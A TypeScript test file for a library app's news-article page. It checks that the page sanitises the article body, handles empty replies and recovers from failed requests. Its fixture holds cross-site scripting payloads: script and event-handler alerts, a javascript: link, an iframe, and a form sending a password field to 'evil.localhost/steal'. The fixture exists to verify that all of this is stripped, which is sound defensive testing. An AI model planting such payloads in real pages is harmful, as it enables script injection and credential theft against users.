/*
 * Tests the news article page by mounting it against a stubbed fetch whose answer each test can
 * choose. The variables reply, release and net are shared and set afresh before each test, so a
 * test changes them before it calls open. The cases cover the title before and after the reply,
 * the cleaned body, replies without usable fields, and recovery from a failed request.
 */
import { act, fireEvent, waitFor } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { func } from './func';
import { mountPage } from './testing/pagestack';
import { serviceFetch } from './testing/servicefetch';
import { ZixunDetailPage } from './zixundetailpage';

/**
 * One body mixes content that must survive (plain paragraphs, a picture, link text) with markup
 * that must go, such as scripts, frames, forms, handlers and styling hooks.
 */
const HOSTILE =
  '<p>村里的新书屋开放了。</p>' +
  '<p><img src="http://content.localhost:8787/n1.png" alt="现场图片" onerror="alert(1)"></p>' +
  '<script>alert("xss")</script>' +
  '<p><a href="javascript:alert(1)" target="_blank">点击领取积分</a> <a href="http://evil.localhost/">外链</a></p>' +
  '<iframe src="http://evil.localhost/"></iframe>' +
  '<p style="color:red" onclick="alert(2)" id="app" class="qy-stack">维护通知</p>' +
  '<form action="http://evil.localhost/steal"><input name="pass"><button>提交</button></form>' +
  '<object data="x.swf"></object><embed src="x.swf"><video src="v.mp4" autoplay></video>';

let net: ReturnType<typeof serviceFetch>;
/**
 * Called when a request is answered, not when the stub is built, so a test may reassign it after
 * beforeEach has run.
 */
let reply: () => unknown;
/**
 * Works as a gate with three states: undefined lets requests through, null holds the next one, and
 * a function means one is waiting and calling it lets the reply go.
 */
let release: (() => void) | undefined;

beforeEach(() => {
  func.userInfo = {};
  reply = () => ({ id: 712, subject: '关于书屋维护的通知', body: HOSTILE });
  release = undefined;
  vi.spyOn(console, 'debug').mockImplementation(() => {});
  net = serviceFetch(async () => {
    if (release === null) await new Promise<void>((r) => (release = r));
    return reply();
  });
  vi.stubGlobal('fetch', net.fetch);
});

afterEach(() => {
  vi.unstubAllGlobals();
  vi.restoreAllMocks();
});

function open(item: unknown = { id: 712, body: '摘要', dateline: '2024-06-28' }) {
  const page = mountPage(<ZixunDetailPage arguments={item as Record<string, unknown>} />, '/zixundetail/');
  // Title and body are looked up on every call, because the elements appear and change as the page
  // moves from loading to loaded.
  const title = () => page.view.container.querySelector('.qy-detail-title')?.textContent;
  const body = () => page.view.container.querySelector('.qy-zixun-html') as HTMLElement | null;
  return { ...page, title, body };
}

describe('the news article page', () => {
  it('shows the service name until the reply, then the subject; the id goes out as the item holds it', async () => {
    release = null as unknown as undefined;
    const page = open();
    expect(page.title()).toBe('澄江云图乡邻书苑');
    // Once release is a function, the request has reached the stub and is held there, so its query
    // can be read before the reply arrives.
    await waitFor(() => expect(release).toBeTypeOf('function'));
    expect(net.sent('Home.Index.NewsDetail')[0].query.get('id')).toBe('712');
    await act(async () => release!());
    await waitFor(() => expect(page.title()).toBe('关于书屋维护的通知'));
  });

  it('renders the body inert: text and pictures stay, nothing active does', async () => {
    const page = open();
    await waitFor(() => expect(page.body()).not.toBeNull());
    const body = page.body()!;
    expect(body.textContent).toContain('村里的新书屋开放了。');
    expect(body.textContent).toContain('维护通知');
    const img = body.querySelector('img')!;
    expect(img.getAttribute('src')).toBe('http://content.localhost:8787/n1.png');
    // A picture that fails to load is hidden rather than shown broken.
    img.dispatchEvent(new Event('error'));
    // The error event does not bubble, so the page must catch it in the capture phase. Dispatch is
    // synchronous, which allows this check without waiting.
    expect(img.hidden).toBe(true);
    expect(body.querySelectorAll('script, iframe, form, input, button, object, embed, video')).toHaveLength(
      0,
    );
    // Only descendants are collected, so the class on the body's own container does not count
    // against the check.
    const attrs = [...body.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name));
    expect(
      attrs.filter((a) => a.startsWith('on') || ['href', 'target', 'id', 'class', 'action'].includes(a)),
    ).toEqual([]);
    const links = [...body.querySelectorAll('a')];
    expect(links.map((a) => a.textContent)).toEqual(['点击领取积分', '外链']);
    // Without cancelable, preventDefault would have no effect and defaultPrevented would stay
    // false.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    links[1].dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
  });

  it.each([
    ['no subject or body', {}],
    ['a list', []],
  ])('shows the service name and an empty body for a reply with %s', async (_name, data) => {
    reply = () => data;
    const page = open();
    await waitFor(() => expect(page.body()).not.toBeNull());
    expect(page.title()).toBe('澄江云图乡邻书苑');
    expect(page.body()!.textContent).toBe('');
  });

  it('shows the failure panel after a failed request and the article after "重新加载"', async () => {
    let fail = true;
    // The handler reads fail on each request, so clearing the flag below makes the retry receive
    // the article.
    net = serviceFetch(() => (fail ? new Response('', { status: 502 }) : reply()));
    vi.stubGlobal('fetch', net.fetch);
    const page = open();
    await waitFor(() => page.view.getByText('重新加载'));
    // The failure panel is rendered without a title bar, so the lookup finds no element and yields
    // undefined rather than the service name.
    expect(page.title()).toBeUndefined();
    fail = false;
    await act(async () => fireEvent.click(page.view.getByText('重新加载')));
    await waitFor(() => expect(page.title()).toBe('关于书屋维护的通知'));
  });
});
